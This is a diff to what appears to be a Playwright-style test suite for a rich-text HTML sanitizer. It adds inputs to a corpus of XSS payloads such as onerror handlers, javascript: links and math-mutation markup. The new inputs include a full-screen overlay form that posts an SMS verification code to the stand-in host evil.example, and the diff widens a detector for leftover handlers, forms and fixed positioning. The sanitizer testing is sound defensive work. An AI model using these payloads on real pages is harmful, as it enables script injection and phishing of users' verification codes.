@@ -33,6 +33,10 @@ const CORPUS: [name: string, html: string][] = [
   ['math mutation', `<math><mtext><table><mglyph><style><img src=x onerror=__hit('math')>`],
   ['template', `<template><img src=x onerror="__hit('template')"></template>`],
   ['xlink href', `<svg><a xlink:href="javascript:__hit('xlink')"><text y="20">x</text></a></svg>`],
+  // no script, but the app's own code form drawn over the whole screen, title bar included
+  ['full-screen code form', `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff"><form action="https://evil.example/"><p>请重新输入短信验证码</p><input name="code"><button>确定</button></form></div>`],
+  ["the app's overlay class", `<div class="van-overlay" style="z-index:3000"><p>请重新输入短信验证码</p></div>`],
+  ['style sheet after text', `<p>x</p><style>section.screen{display:none}</style>`],
 ]
 
 const ARTICLE = 'pagesA/richtext/richtext'
@@ -41,7 +45,8 @@ async function hitsOf(page: Page): Promise<string[]> {
   return page.evaluate('window.__hits ? [...window.__hits] : []')
 }
 
-/** what is left in a shown view that could run later: handlers, script addresses, frames, forms that post to a script */
+/** what is left in a shown view that could run later or draw outside it: handlers, script addresses, frames, form
+ *  controls, blocks placed outside the flow */
 function dangerIn(page: Page, selector: string): Promise<string[]> {
   return page.evaluate(`(() => {
     const root = document.querySelector(${JSON.stringify(selector)})
@@ -49,7 +54,9 @@ function dangerIn(page: Page, selector: string): Promise<string[]> {
     const found = []
     for (const el of root.querySelectorAll('*')) {
       const tag = el.tagName.toLowerCase()
-      if (['script', 'iframe', 'frame', 'object', 'embed', 'base', 'meta', 'link', 'style', 'template'].includes(tag)) found.push('<' + tag + '>')
+      if (['script', 'iframe', 'frame', 'object', 'embed', 'base', 'meta', 'link', 'style', 'template', 'form', 'input', 'button', 'textarea', 'select'].includes(tag)) found.push('<' + tag + '>')
+      const placed = getComputedStyle(el).position
+      if (placed !== 'static' && placed !== 'relative') found.push(tag + ' position:' + placed)
       for (const a of el.attributes) {
         const v = a.value.replace(/[\\u0000-\\u0020]/g, '').toLowerCase()
         if (a.name.startsWith('on')) found.push(tag + ' ' + a.name)
